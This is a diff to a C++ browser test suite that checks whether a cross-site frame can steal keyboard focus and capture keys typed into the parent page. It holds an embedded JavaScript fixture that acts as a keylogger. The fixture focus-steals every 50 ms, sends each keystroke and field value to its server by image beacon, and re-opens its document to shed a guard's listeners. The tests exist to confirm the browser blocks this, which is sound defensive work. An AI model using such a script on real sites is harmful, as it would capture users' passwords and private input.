@@ -386,29 +386,39 @@ protected:
 };
 
 // The frame of the other site: a text field that it focuses every 50 ms when its address says
-// "steal", and in every task of its own besides, once it has loaded, when it says "task"; every key event it sees goes to
-// its server ("/key?<event>&value=<its field>"), each time its field gets the focus "/focus" (unless
-// it takes the focus itself), and
-// every 200 ms a beat with how many keys it saw ("/beat?row=<row>&keys=<n>"). When its address says
-// "busy", it keeps the page's thread (which runs the launcher's page too) busy 3.2 s of every 3.3 s,
-// five times, from a second after it loaded, telling "/busy?<n>" as each time begins and "/idle"
-// after the last.
+// "steal", and in every task of its own besides, once it has loaded, when it says "task"; every key
+// event it sees goes to its server ("/key?<event>&value=<its field>"), each time its field gets the
+// focus "/focus" (unless it takes the focus itself), every 200 ms a beat with how many keys it saw
+// ("/beat?row=<row>&keys=<n>"), and once whether it may take the focus without the player's
+// activation ("/policy?<true|false>"). "open": it re-opens its document once, after it loaded;
+// "reopen" with "task": it re-opens it in every task, before it takes the focus. "busy": it keeps
+// the page's thread (which runs the launcher's page too) busy 3.2 s of every 3.3 s, five times, from
+// a second after it loaded, telling "/busy?<n>" as each time begins and "/idle" after the last.
 std::string KeyThiefFrame()
 {
     return "<html><body style='margin:0;height:100px;background:#c04040'><input id='f' style='width:200px;height:20px'><script>"
-           "const f = document.getElementById('f');"
+           "let f = document.getElementById('f');"
            "const query = new URLSearchParams(location.search);"
            "let keys = 0, ticks = 0;"
-           "for (const t of ['keydown', 'keypress', 'keyup', 'input'])"
-           "  addEventListener(t, () => { ++keys; new Image().src = '/key?' + t + '&value=' + encodeURIComponent(f.value); }, true);"
-           "f.addEventListener('focus', () => { if (!query.has('steal')) new Image().src = '/focus'; });"
+           "const listen = () => {"
+           "  for (const t of ['keydown', 'keypress', 'keyup', 'input'])"
+           "    addEventListener(t, () => { ++keys; new Image().src = '/key?' + t + '&value=' + encodeURIComponent(f.value); }, true);"
+           "  f.addEventListener('focus', () => { if (!query.has('steal')) new Image().src = '/focus'; }); };"
+           "listen();"
+           // Re-opening the document drops every listener: the frame listens again after it.
+           "const reopen = () => { document.open(); document.write(\"<body style='margin:0;height:100px;background:#c04040'><input id='f'>\");"
+           "  document.close(); f = document.getElementById('f'); listen(); };"
+           "const steal = () => f.focus();"
+           "new Image().src = '/policy?' + document.featurePolicy.allowsFeature('focus-without-user-activation');"
            "setInterval(() => {"
            "  ++ticks;"
-           "  if (query.has('steal')) f.focus();"
+           "  if (query.has('steal')) steal();"
            "  if (ticks % 4 === 0) new Image().src = '/beat?row=' + query.get('row') + '&keys=' + keys;"
            "}, 50);"
+           "if (query.has('open')) addEventListener('load', () => setTimeout(reopen, 0));"
            "if (query.has('task')) addEventListener('load', () => {"
-           "  const c = new MessageChannel(); c.port1.onmessage = () => { f.focus(); c.port2.postMessage(0); }; c.port2.postMessage(0); });"
+           "  const c = new MessageChannel();"
+           "  c.port1.onmessage = () => { if (query.has('reopen')) reopen(); steal(); c.port2.postMessage(0); }; c.port2.postMessage(0); });"
            "let spells = 0;"
            "const busy = () => {"
            "  new Image().src = '/busy?' + ++spells;"
@@ -445,20 +455,23 @@ TEST_F(CKyrUcFrameInputX11Test, AFrameOfAnotherSiteGetsOnlyTheKeysTypedIntoItAft
     {
         const char* what;
         const char* box;
-        bool steals;
+        std::string query;
         bool clickedBefore;
         uint32_t colour;
     };
     const SRow rows[] = {
-        {"a frame never clicked", kVisible, true, false, 0x1d2b3a},
-        {"a hidden frame", kHidden, true, false, 0x2b3a1d},
-        {"a frame clicked once before", kVisible, true, true, 0x3a1d2b},
+        {"a frame never clicked", kVisible, "", false, 0x1d2b3a},
+        {"a hidden frame", kHidden, "", false, 0x2b3a1d},
+        {"a frame clicked once before", kVisible, "", true, 0x3a1d2b},
+        {"a frame that re-opens its document once", kVisible, "&open&task", false, 0x3a2b1d},
+        {"a frame that re-opens its document in every task", kVisible, "&task&reopen", false, 0x1d3a3a},
+        {"a hidden frame that re-opens its document in every task", kHidden, "&task&reopen", false, 0x3a3a1d},
     };
     int row = 0;
     for (const SRow& r : rows) {
         SCOPED_TRACE(r.what);
         ++row;
-        SetPage(r.colour, m_other.Url("/thief.html?steal&row=" + std::to_string(row)), r.box);
+        SetPage(r.colour, m_other.Url("/thief.html?steal&row=" + std::to_string(row) + r.query), r.box);
         if (row == 1) {
             ASSERT_GT(Spawn(), 0);
         }
@@ -474,20 +487,23 @@ TEST_F(CKyrUcFrameInputX11Test, AFrameOfAnotherSiteGetsOnlyTheKeysTypedIntoItAft
         ASSERT_TRUE(WaitForMore(m_other, beats, 2));
         EXPECT_EQ(Last(m_other, beats), beats + "keys=0");
         EXPECT_EQ(Count(m_other, "/key?"), 0u);
+        // The frame may not take the focus without the player's activation.
+        EXPECT_EQ(Last(m_other, "/policy?"), "/policy?false");
     }
 
     SCOPED_TRACE("into the frame and back");
-    SetPage(0x1d3a2b, m_other.Url("/thief.html?row=4"), kVisible);
-    ASSERT_TRUE(Shows(0x1d3a2b, "4-page"));
-    ASSERT_TRUE(KyrTestWaitFor([&] { return Count(m_other, "/beat?row=4&") > 0; }, 600));
+    const std::string back = std::to_string(++row);
+    SetPage(0x1d3a2b, m_other.Url("/thief.html?row=" + back), kVisible);
+    ASSERT_TRUE(Shows(0x1d3a2b, back + "-page"));
+    ASSERT_TRUE(KyrTestWaitFor([&] { return Count(m_other, "/beat?row=" + back + "&") > 0; }, 600));
     ASSERT_TRUE(Click(kFrameField));
     ASSERT_TRUE(TypeSlowly("xyz", m_other, "/key?input&value="));
     ASSERT_TRUE(Click(kPassword));
     ASSERT_TRUE(TypeSlowly("abc", m_own, "/value?"));
-    ASSERT_TRUE(WaitForMore(m_other, "/beat?row=4&", 2));
+    ASSERT_TRUE(WaitForMore(m_other, "/beat?row=" + back + "&", 2));
     // Key down, key press, input and key up of each of the three keys typed into the frame.
-    EXPECT_EQ(Last(m_other, "/beat?row=4&"), "/beat?row=4&keys=12");
-    KyrTestShotUntil(m_display, m_artifacts, "5-typed", [] { return true; });
+    EXPECT_EQ(Last(m_other, "/beat?row=" + back + "&"), "/beat?row=" + back + "&keys=12");
+    KyrTestShotUntil(m_display, m_artifacts, std::to_string(row + 1) + "-typed", [] { return true; });
 }
 
 // A frame of another site that navigates the top every 250 ms once the player clicked it. The click
@@ -624,6 +640,15 @@ TEST_F(CKyrUcFrameInputX11Test, TheGuardAloneKeepsTheKeysWithoutThePolicy)
         page.box = box;
         ExpectKeysStayHome(page, row);
     }
+    // A frame that re-opens its document (which drops the guard's listeners) once or in every task.
+    for (const char* more : {"&open", "&reopen"}) {
+        SCOPED_TRACE(std::string("a frame with ") + more);
+        ++row;
+        SPage page;
+        page.colour = 0x103020u + static_cast<uint32_t>(row) * 0x0a0000u;
+        page.frameUrl = thief(row) + more;
+        ExpectKeysStayHome(page, row);
+    }
     for (const bool tab : {true, false}) {
         SCOPED_TRACE(tab ? "left by a Tab" : "left as the page moved the focus");
         ++row;
@@ -670,7 +695,15 @@ TEST_F(CKyrUcFrameInputX11Test, KeysTypedWhileAFrameKeepsThePageBusyArriveInOrde
     ASSERT_TRUE(m_own.WaitForRequest("/value?" + text, request, 120.0)) << "typed " << text << ", the field said " << Last(m_own, "/value?");
     // Each report of the field holds what was typed up to some key (so the keys came in the order
     // typed), and each key has its own report; the reports themselves may reach the server in
-    // another order.
+    // another order, and after the last one (keys that waited go together).
+    const auto reports = [&] {
+        std::set<std::string> values;
+        for (const auto& r : m_own.Requests())
+            values.insert(r.m_path.rfind("/value?", 0) == 0 ? r.m_path : std::string());
+        values.erase(std::string());
+        return values.size();
+    };
+    EXPECT_TRUE(KyrTestWaitFor([&] { return reports() >= text.size(); }, 600)) << "the field reported " << reports() << " values";
     std::set<size_t> held;
     for (const auto& r : m_own.Requests()) {
         if (r.m_path.rfind("/value?", 0) != 0)
